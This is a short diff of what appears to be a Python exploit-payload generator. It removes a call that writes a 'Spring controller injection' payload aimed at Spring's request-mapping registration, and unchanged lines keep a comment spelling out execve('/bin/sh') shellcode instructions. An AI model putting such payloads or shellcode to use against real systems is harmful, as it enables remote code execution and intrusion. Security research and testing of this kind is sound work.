@@ -39,8 +39,6 @@ def write(name, data):
         f.write(data)
 
 
-write("KVO_Java_Spring_Controller_Injection",
-      heap("org.springframework.web.servlet.mvc.method.RequestMappingInfo", "paths", "/api/x", "registerMapping"))
 
 # execve("/bin/sh"): xor esi,esi; push rsi; movabs rdi,"/bin//sh"; push rdi;
 # push rsp; pop rdi; push 59; pop rax; cdq; syscall
